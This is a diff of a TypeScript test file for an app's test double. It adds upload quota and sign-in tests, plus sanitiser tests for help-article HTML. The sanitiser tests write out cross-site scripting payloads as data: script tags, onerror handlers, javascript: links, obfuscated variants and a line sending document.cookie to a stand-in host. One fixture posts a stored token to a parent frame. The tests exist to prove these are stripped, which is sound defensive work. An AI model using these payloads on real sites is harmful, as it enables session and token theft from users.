@@ -1,8 +1,12 @@
 import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
 import { HttpRequest } from '../src/module/http/engine/http_request';
 import { HttpResp } from '../src/module/http/engine/http_resp';
+import { Settings } from '../src/common/settings';
+import { request as httpRequest } from 'node:http';
 import { mediaTypeOf } from './files';
+import { sanitiseHtml } from './html_sanitise';
 import { encodePng } from './samples';
+import { signWith, unsignedInHeaders } from './signature';
 import { fixtures } from './state';
 import { startDouble, useDoubleForRequests, type RunningDouble } from './testing';
 
@@ -13,6 +17,12 @@ const HTML = Buffer.from(
   '<html><script>parent.postMessage(localStorage.getItem("vinzo.token"), "*")</script></html>',
 );
 const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');
+/** A kept file of `size` bytes, put straight into the store. */
+const file = (size: number, name = `f${size}.png`) => ({
+  name,
+  contentType: 'image/png',
+  body: Buffer.concat([PNG, Buffer.alloc(size - PNG.length, 7)]),
+});
 
 async function upload(http: HttpRequest, type: string, name: string, bytes: Buffer) {
   const form = new FormData();
@@ -25,12 +35,13 @@ async function upload(http: HttpRequest, type: string, name: string, bytes: Buff
 }
 
 describe('the object store of the double', () => {
-  const requests = useDoubleForRequests({ filesCapBytes: 4096 });
+  const requests = useDoubleForRequests({ filesCapBytes: 4096, fileQuotaBytes: 2048 });
   let double: RunningDouble;
   let http: HttpRequest;
-  beforeEach(() => {
+  beforeEach(async () => {
     double = requests.double();
     http = requests.http();
+    await requests.signIn();
   });
 
   it.each<[string, string, string, Buffer]>([
@@ -109,18 +120,71 @@ describe('the object store of the double', () => {
     }
   });
 
-  it('holds uploads within its cap: the oldest are dropped, one larger than the cap is refused', async () => {
-    const big = (n: number) => Buffer.concat([PNG, Buffer.alloc(n - PNG.length, n % 251)]);
-    const first = await upload(http, 'image/png', 'a.png', big(1500));
-    const second = await upload(http, 'image/png', 'b.png', big(1500));
-    const third = await upload(http, 'image/png', 'c.png', big(1500));
-    expect([first.code, second.code, third.code]).toEqual(['0', '0', '0']);
+  const big = (n: number) => Buffer.concat([PNG, Buffer.alloc(n - PNG.length, n % 251)]);
+
+  it('refuses an upload without a sign-in, before it keeps anything', async () => {
+    Settings.shared().token = '';
+    Settings.shared().secretKey = '';
+    const resp = await upload(http, 'image/png', 'a.png', PNG);
+    expect(resp.code).toBe('1001');
+    expect([double.state.files.size, double.state.files.bytes]).toEqual([0, 0]);
+  });
+
+  it.each<[string, () => void, string]>([
+    ["the user's own quota is full", () => void double.state.files.put(file(1500), '10086'), '507'],
+    [
+      "the store is full of other users' files",
+      () => void double.state.files.put(file(2048), '10087'),
+      '503',
+    ],
+  ])('refuses an upload when %s, and drops no file it keeps', async (_, arrange, code) => {
+    arrange();
+    double.state.files.put(file(1500, 'other.png'), '10010');
+    const kept = double.state.files.size;
+    const resp = await upload(http, 'image/png', 'a.png', big(1000));
+    expect(resp.code).toBe(code);
+    expect(double.state.files.size).toBe(kept);
+    expect((await fetch(new URL('files/other.png', double.filesUrl))).status).toBe(200);
+  });
+
+  it("one user's uploads never push out another's files", async () => {
+    double.state.files.put(file(1500, 'theirs.png'), '10087');
+    double.state.files.put(file(1500, 'others.png'), '10010');
+    const results = [];
+    for (let i = 0; i < 3; i++) results.push((await upload(http, 'image/png', 'a.png', big(1000))).code);
+    expect(results).toEqual(['0', '503', '503']);
     expect(double.state.files.bytes).toBeLessThanOrEqual(4096);
-    expect((await fetch(first.data!)).status).toBe(404);
-    expect((await fetch(third.data!)).status).toBe(200);
-    const tooBig = await upload(http, 'image/png', 'd.png', big(5000));
-    expect(tooBig.code).toBe('413');
-    expect((await fetch(third.data!)).status).toBe(200);
+    for (const name of ['theirs.png', 'others.png']) {
+      expect((await fetch(new URL(`files/${name}`, double.filesUrl))).status).toBe(200);
+    }
+  });
+
+  it('counts the bytes of an upload on its way in, and gives them back when it breaks off', async () => {
+    const session = double.state.signIn(double.state.account('10086')!);
+    const boundary = 'vinzo-boundary';
+    const head =
+      `--${boundary}\r\nContent-Disposition: form-data; name="type"\r\n\r\n30\r\n` +
+      `--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="a.png"\r\n` +
+      'Content-Type: image/png\r\n\r\n';
+    const sending = httpRequest(new URL('api/commons/file/upload', double.url), {
+      method: 'POST',
+      headers: {
+        ...unsignedInHeaders('device-1'),
+        TOKEN: session.token,
+        SIGN: signWith(session.secretKey),
+        'content-type': `multipart/form-data; boundary=${boundary}`,
+        'content-length': String(head.length + 1900 + 64),
+      },
+    });
+    sending.on('error', () => undefined);
+    sending.write(head);
+    sending.write(big(1200));
+    await expect.poll(() => double.state.files.bytesOf('10086')).toBe(1200);
+    // 1,200 bytes still on their way: a second upload of 1,000 is over the quota.
+    expect((await upload(http, 'image/png', 'b.png', big(1000))).code).toBe('507');
+    sending.destroy();
+    await expect.poll(() => double.state.files.bytes).toBe(0);
+    expect((await upload(http, 'image/png', 'b.png', big(1000))).code).toBe('0');
   });
 });
 
@@ -186,6 +250,61 @@ describe('the web host', () => {
     const reply = await double.app.inject({ method: 'GET', url, headers: { host: 'localhost:4321' } });
     expect([reply.statusCode, reply.headers['content-type']]).toEqual([status, 'text/html; charset=utf-8']);
     expect(reply.body).toContain(shows);
+  });
+
+  it.each<[string, string, string]>([
+    [
+      'rich text',
+      '<p class="tip">先<b>认证</b>，再<a href="https://vinzo.example/">报名</a>。</p>',
+      '<p class="tip">先<b>认证</b>，再<a href="https://vinzo.example/">报名</a>。</p>',
+    ],
+    ['a script', '<p>a</p><script>document.cookie</script><SCRIPT src="x.js"></SCRIPT>', '<p>a</p>'],
+    [
+      'an event handler',
+      '<img src="/x.png" onerror="alert(1)"><p onclick=\'x()\'>a</p>',
+      '<img src="/x.png"><p>a</p>',
+    ],
+    [
+      'a script address',
+      '<a href="javascript:alert(1)">a</a><a href=" JaVa&#x09;script&colon;x">b</a>',
+      '<a>a</a><a>b</a>',
+    ],
+    [
+      'embedded documents and styles',
+      '<iframe src="https://e.example"></iframe><svg><script>x</script></svg><style>*{}</style><div style="x">d</div>',
+      '<div>d</div>',
+    ],
+    ['a script split by a tag', '<scr<script>ipt>alert(1)</script>', '&lt;scr'],
+    ['a script never closed', '<p>a</p><script>alert(1)', '<p>a</p>'],
+    ['comments and declarations', '<!-- <script>x</script> --><!doctype html><p>a</p>', '<p>a</p>'],
+    [
+      'text that looks like markup',
+      '1 < 2 & 3 > "2" &amp; &lt;b&gt;',
+      '1 &lt; 2 &amp; 3 &#62; &#34;2&#34; &amp; &lt;b&gt;',
+    ],
+  ])('keeps the markup of a help answer and removes what runs: %s', (_, answer, kept) => {
+    expect(sanitiseHtml(answer)).toBe(kept);
+  });
+
+  it('serves a help answer with script, handlers and a script address without them', async () => {
+    const articles = fixtures()['help_articles'] as Array<{ id: string; problemAnswer: string }>;
+    const article = articles.find((a) => a.id === '9401')!;
+    const before = article.problemAnswer;
+    article.problemAnswer =
+      '<p>答案</p><script>fetch("//x.example/?" + document.cookie)</script>' +
+      '<img src="/x.png" onerror="alert(document.cookie)"><a href="javascript:alert(1)">更多</a>';
+    try {
+      const reply = await double.app.inject({
+        method: 'GET',
+        url: '/h5/helper/9401',
+        headers: { host: 'localhost:4321' },
+      });
+      const body = reply.body.slice(reply.body.indexOf('<body>'));
+      expect(body).toContain('<p>答案</p><img src="/x.png"><a>更多</a>');
+      expect(body).not.toMatch(/<script|onerror|javascript:/i);
+    } finally {
+      article.problemAnswer = before;
+    }
   });
 
   it('answers every question of the help list with its name and answer', async () => {
